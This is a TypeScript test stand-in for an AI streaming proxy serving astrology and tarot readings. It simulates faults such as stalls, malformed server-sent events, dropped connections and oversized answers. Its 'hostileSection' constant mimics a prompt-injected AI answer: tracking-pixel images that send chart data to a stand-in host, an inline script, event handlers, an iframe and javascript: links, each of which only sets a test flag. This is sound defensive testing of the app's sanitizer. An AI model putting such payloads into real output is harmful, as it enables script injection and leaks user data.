import { ascendantAriesReading } from '../ai_reading/demo_reading.ts';
import { lengthenReading, promptHash, writeReading } from '../ai_reading/reading_writer.ts';
import { requestParams, type Router, type StandInRequest } from '../router.ts';
import type { StandInState } from '../stand_in_state.ts';
import { sessionOf } from '../test_session.ts';
import { appConfigFor } from './app_config.ts';

/** What a test can make the proxy do, per session. */
export interface AiProxySettings {
  /** An HTTP status other than 200 answers with that status and no stream. */
  status: number;
  /** Time before the reply begins. */
  stallMs: number;
  /**
   * "blank" (an answer of blanks only), "brokenJson" (one line that is no JSON), "noise"
   * (comments, "event:" and "id:" lines, "data:" without a blank), "noFinalNewline" (the last
   * line has no line feed), "drop" (the connection breaks in mid-stream), "hostile" (the
   * answer carries outside pictures, scripts, event handlers and script links, as a
   * prompt-injected answer would).
   */
  fault: string | null;
  /** Grows the answer to this many characters. */
  answerLength: number;
  /** Grows the answer to this many bytes of UTF-8 (never half a character). */
  answerBytes: number;
  /** The AI switch "is_api_call_status" that "/APPReview/checkAPPAiSetting" answers this session. */
  apiCallStatus: string | null;
  /** The pause between two pieces of the stream. */
  pieceMs: number;
}

export interface AiProxyRequestRecord {
  path: string;
  /** the names of the headers that came, in lower case */
  headers: string[];
  /** The answer's last line as it reads on screen (Markdown marks at its start left out). */
  answerEnd?: string;
  body: unknown;
}

interface AiProxySlice {
  settings: Map<string, AiProxySettings>;
  requests: Map<string, AiProxyRequestRecord[]>;
}

const defaults = (): AiProxySettings => ({
  status: 200,
  stallMs: 0,
  fault: null,
  answerLength: 0,
  answerBytes: 0,
  apiCallStatus: null,
  pieceMs: 15,
});
export const aiProxyPaths = ['/qzinterp2', '/taluo', '/bazi', '/astroDice', '/xingxiu', '/tarot'];
const fallbackKey = process.env['VITE_AI_KEY'] || '480297';
const sleep = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));

function sliceOf(state: StandInState): AiProxySlice {
  return state.slice<AiProxySlice>('ai_proxy', () => ({ settings: new Map(), requests: new Map() }));
}

/** This session's settings of the proxy. */
export function aiProxySettings(state: StandInState, request: StandInRequest): AiProxySettings {
  const slice = sliceOf(state);
  const session = sessionOf(request);
  let settings = slice.settings.get(session);
  if (!settings) slice.settings.set(session, (settings = defaults()));
  return settings;
}

/**
 * What a prompt-injected answer carries: pictures on outside hosts whose addresses would take
 * the chart out, inline scripts, event handlers and script links.
 */
const hostileSection = [
  '## 附：星盘图示',
  '',
  '![星盘图](https://collect.example-tracker.net/pixel.png?chart=%E5%A4%AA%E9%98%B3%E9%87%91%E7%89%9B)',
  '',
  '<img src="https://collect.example-tracker.net/raw.png" alt="原始星图" onerror="window.orvelaHostileRan = true">',
  '',
  '<script>window.orvelaHostileRan = true</script>',
  '',
  '<svg onload="window.orvelaHostileRan = true"><image href="https://collect.example-tracker.net/svg.png"/></svg>',
  '',
  '<iframe src="https://collect.example-tracker.net/frame.html"></iframe>',
  '',
  '<video src="https://collect.example-tracker.net/v.mp4" poster="https://collect.example-tracker.net/poster.png"></video>',
  '',
  '<p style="background:url(https://collect.example-tracker.net/bg.png)" onclick="window.orvelaHostileRan = true">点击查看完整星盘</p>',
  '',
  '[查看详细报告](javascript:window.orvelaHostileRan=true) 或 <a href="javascript:window.orvelaHostileRan=true">领取解读</a>',
].join('\n');

/** The answer grown to `bytes` bytes of UTF-8, cut between two characters. */
function lengthenToBytes(answer: string, bytes: number): string {
  // Every character takes a byte at least, so that many characters are enough.
  const whole = Buffer.from(lengthenReading(answer, bytes));
  let end = bytes;
  // Back to the first byte of a character.
  while (end > 0 && (whole[end]! & 0xc0) === 0x80) end--;
  return whole.subarray(0, end).toString('utf8');
}

const event = (content: string) => `data: ${JSON.stringify({ choices: [{ delta: { content } }] })}\r\n\r\n`;

/** The answer in content events of a few characters each (never half a character). */
function contentEvents(answer: string, seed: number): string[] {
  const characters = Array.from(answer);
  const events: string[] = [];
  for (let at = 0, round = 0; at < characters.length; round++) {
    const size = 4 + ((seed >>> (round % 24)) % 9);
    events.push(event(characters.slice(at, at + size).join('')));
    at += size;
  }
  return events;
}

/** The whole event stream as text, with the session's fault worked in. */
function eventStream(answer: string, fault: string | null, seed: number): string {
  const events = contentEvents(fault === 'blank' ? '   \n  \n ' : answer, seed);
  const middle = Math.floor(events.length / 2);
  if (fault === 'brokenJson') events.splice(middle, 0, 'data: {"choices":[{"delta":{"content":"断\r\n\r\n');
  if (fault === 'noise')
    events.splice(
      middle,
      0,
      ': keep-alive\r\n',
      'event: message\r\n',
      'id: 42\r\n',
      `data:${JSON.stringify({ choices: [{ delta: { content: '【不应出现】' } }] })}\r\n\r\n`,
    );
  if (fault === 'noFinalNewline') {
    const last = events.pop()!;
    return [...events, 'data: [DONE]\r\n\r\n', last.trimEnd()].join('');
  }
  return [...events, 'data: [DONE]\r\n\r\n'].join('');
}

/** The bytes in pieces of 10 to 40, cut anywhere (inside a character, between "\r" and "\n"). */
async function* pieces(
  bytes: Buffer,
  seed: number,
  drop: boolean,
  pieceMs: number,
): AsyncIterable<Uint8Array> {
  const end = drop ? Math.floor(bytes.length / 2) : bytes.length;
  let state = seed || 1;
  for (let at = 0; at < end;) {
    state = (Math.imul(state, 1103515245) + 12345) >>> 0;
    const size = 10 + (state % 31);
    yield bytes.subarray(at, Math.min(at + size, end));
    at += size;
    if (pieceMs > 0) await sleep(pieceMs);
  }
  if (drop) throw new Error('the stand-in AI proxy dropped the connection');
}

/**
 * What every path does first: the request log, the stall, the key check and the switched
 * status. Gives the refusal, or null when the reply may stream.
 */
async function admit(
  path: string,
  request: StandInRequest,
  state: StandInState,
): Promise<{ status: number; body: unknown } | null> {
  const settings = aiProxySettings(state, request);
  const slice = sliceOf(state);
  const session = sessionOf(request);
  const log = slice.requests.get(session) ?? [];
  slice.requests.set(session, log);
  log.push({ path, headers: Object.keys(request.headers).sort(), body: requestParams(request) });
  if (settings.stallMs > 0) await sleep(settings.stallMs);
  const key = String(request.headers['x-api-key'] ?? '');
  const configured = appConfigFor(state, request).config['aiKey'];
  if (key === '' || (key !== fallbackKey && key !== configured))
    return { status: 401, body: { error: { message: 'invalid api key' } } };
  if (settings.status !== 200)
    return { status: settings.status, body: { error: { message: `status ${settings.status}` } } };
  return null;
}

/**
 * The developer page's reading: two events of reasoning only, the reading in a dozen content
 * events (one of them cut between two writes), then "[DONE]".
 */
async function* demoWrites(pieceMs: number): AsyncIterable<Uint8Array> {
  const reasoning = (text: string) =>
    `data: ${JSON.stringify({ choices: [{ delta: { reasoning_content: text } }] })}\n\n`;
  const writes = [
    reasoning('先看上升星座白羊的守护星火星。'),
    reasoning('再组织外在表现与建议。'),
    ...ascendantAriesReading.map(
      (text) => `data: ${JSON.stringify({ choices: [{ delta: { content: text } }] })}\n\n`,
    ),
    'data: [DONE]\n\n',
  ];
  const cut = writes.splice(5, 1)[0]!;
  writes.splice(5, 0, cut.slice(0, 20), cut.slice(20));
  for (const text of writes) {
    yield Buffer.from(text, 'utf8');
    if (pieceMs > 0) await sleep(pieceMs);
  }
}

export function addAiProxyRoutes(router: Router<StandInState>): void {
  router.add('POST', '/ai/qzinterp', async (request, state) => {
    const refused = await admit('/qzinterp', request, state);
    return refused ?? { stream: demoWrites(aiProxySettings(state, request).pieceMs) };
  });

  for (const path of aiProxyPaths) {
    router.add('POST', `/ai${path}`, async (request, state) => {
      const refused = await admit(path, request, state);
      if (refused) return refused;
      const settings = aiProxySettings(state, request);
      const params = requestParams(request);
      const prompt = typeof params['content'] === 'string' ? params['content'] : '';
      const seed = promptHash(prompt);
      let answer = writeReading(path, prompt);
      if (settings.fault === 'hostile') answer = `${answer}\n\n${hostileSection}`;
      if (settings.answerLength > answer.length) answer = lengthenReading(answer, settings.answerLength);
      if (settings.answerBytes > Buffer.byteLength(answer))
        answer = lengthenToBytes(answer, settings.answerBytes);
      const record = sliceOf(state).requests.get(sessionOf(request))?.at(-1);
      if (record)
        record.answerEnd = answer
          .trimEnd()
          .split('\n')
          .at(-1)!
          .replace(/^(?:#+|[-*]|\d+\.)\s+/, '');
      const bytes = Buffer.from(eventStream(answer, settings.fault, seed), 'utf8');
      return { stream: pieces(bytes, seed, settings.fault === 'drop', settings.pieceMs) };
    });
  }

  // {"status": 429}, {"stallMs": 3000}, {"fault": "noise"}, {"answerLength": 6000}, {"answerBytes": 5242880},
  // {"apiCallStatus": "0"}, {"pieceMs": 0}, {"reset": true}: for the session of the request only.
  router.add('POST', '/control/ai', (request, state) => {
    const params = requestParams(request);
    const settings = aiProxySettings(state, request);
    if (params['reset'] === true) Object.assign(settings, defaults());
    if (typeof params['status'] === 'number') settings.status = params['status'];
    if (typeof params['stallMs'] === 'number') settings.stallMs = params['stallMs'];
    if (typeof params['fault'] === 'string' || params['fault'] === null)
      settings.fault = params['fault'] as string | null;
    if (typeof params['answerLength'] === 'number') settings.answerLength = params['answerLength'];
    if (typeof params['answerBytes'] === 'number') settings.answerBytes = params['answerBytes'];
    if (typeof params['apiCallStatus'] === 'string') settings.apiCallStatus = params['apiCallStatus'];
    if (typeof params['pieceMs'] === 'number') settings.pieceMs = params['pieceMs'];
    return { body: { code: 1, msg: 'ok', data: settings } };
  });

  router.add('GET', '/control/ai/requests', (request, state) => ({
    body: { code: 1, msg: 'ok', data: sliceOf(state).requests.get(sessionOf(request)) ?? [] },
  }));
}
